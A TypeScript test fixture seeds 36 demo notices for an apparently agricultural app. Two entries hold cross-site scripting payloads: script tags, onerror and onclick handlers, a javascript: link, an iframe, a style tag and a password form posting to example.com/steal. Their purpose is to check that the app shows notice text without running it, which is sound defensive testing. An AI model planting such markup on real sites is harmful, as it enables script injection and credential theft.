// Notices: announcements (msgCategory "1") and system messages ("2").
export interface DemoNotice {
  id: string
  anntId: string
  titile: string
  msgAbstract: string
  msgContent: string
  sender: string
  sendTime: string
  msgCategory: '1' | '2'
  readFlag: '0' | '1'
  priority?: string
}

const TITLES = ['春耕生产安排通知', '农机检修提醒', '病虫害防治预警', '灌溉用水调度', '化肥入库通知', '安全生产培训', '天气预警：大风降温', '地块划分复核']

const ABSTRACTS = ['请各生产队按时完成春耕准备', '本周内完成农机例行检修', '近期注意防治玉米螟', '下周起按片区轮灌', '新到化肥已入库，可按计划领取', '周五下午安全生产培训', '明日有大风降温，请做好防护', '请复核本队地块划分']

// Bodies as an editor or an attacker could have written them; the app must show the text and run nothing.
const HOSTILE: Array<Pick<DemoNotice, 'titile' | 'msgContent' | 'sender' | 'msgAbstract'>> = [
  {
    titile: '系统升级公告',
    msgAbstract: '系统将于周六凌晨升级',
    sender: '<b>系统管理员</b>',
    msgContent:
      '<p>系统将于周六凌晨升级。</p><script>window.__noticeHacked = "script"</script>' +
      '<img src="x-missing.png" onerror="window.__noticeHacked = \'onerror\'" alt="升级示意">' +
      '<p><a href="javascript:window.__noticeHacked=\'link\'">查看升级说明</a></p>' +
      '<p><a href="https://example.com/upgrade">升级详情</a></p>',
  },
  {
    titile: '<i>资料</i>下载说明',
    msgAbstract: '<img src=x onerror=alert(1)>',
    sender: '',
    msgContent:
      '<iframe src="https://example.com/"></iframe><form action="https://example.com/steal"><input name="password"><button>提交</button></form>' +
      '<p onclick="window.__noticeHacked=\'onclick\'">资料请到技术部领取。</p><style>body{display:none}</style>',
  },
]

const CHINA_OFFSET_MS = 8 * 3600 * 1000

export function seedNotices(now = new Date()): DemoNotice[] {
  const list: DemoNotice[] = []
  for (let i = 0; i < 36; i++) {
    // the back-end writes China time, whatever zone this machine is in
    const t = new Date(now.getTime() - i * 5 * 3600 * 1000 + CHINA_OFFSET_MS)
    const pad = (n: number) => String(n).padStart(2, '0')
    const sendTime = `${t.getUTCFullYear()}-${pad(t.getUTCMonth() + 1)}-${pad(t.getUTCDate())} ${pad(t.getUTCHours())}:${pad(t.getUTCMinutes())}:${pad(t.getUTCSeconds())}`
    const category = i % 3 === 2 ? '2' : '1'
    const k = i % TITLES.length
    list.push({
      id: 'n' + (i + 1),
      // one id that must travel encoded in a page query
      anntId: i === 5 ? 'a6&x=1#top' : 'a' + (i + 1),
      titile: TITLES[k] + (i >= TITLES.length ? `（${Math.floor(i / TITLES.length) + 1}）` : ''),
      msgAbstract: ABSTRACTS[k],
      msgContent: `<p>各生产队：</p><p>${TITLES[k]}，<strong>请按要求</strong>做好相关工作。</p>`,
      sender: i % 4 === 0 ? '生产管理部' : '系统管理员',
      sendTime,
      msgCategory: category,
      // the first 19 are unread: 13 announcements and 6 system messages
      readFlag: i < 19 ? '0' : '1',
    })
  }
  // the third (unread) and the twenty-second (read) carry hostile markup
  Object.assign(list[2], HOSTILE[0])
  Object.assign(list[21], HOSTILE[1])
  return list
}
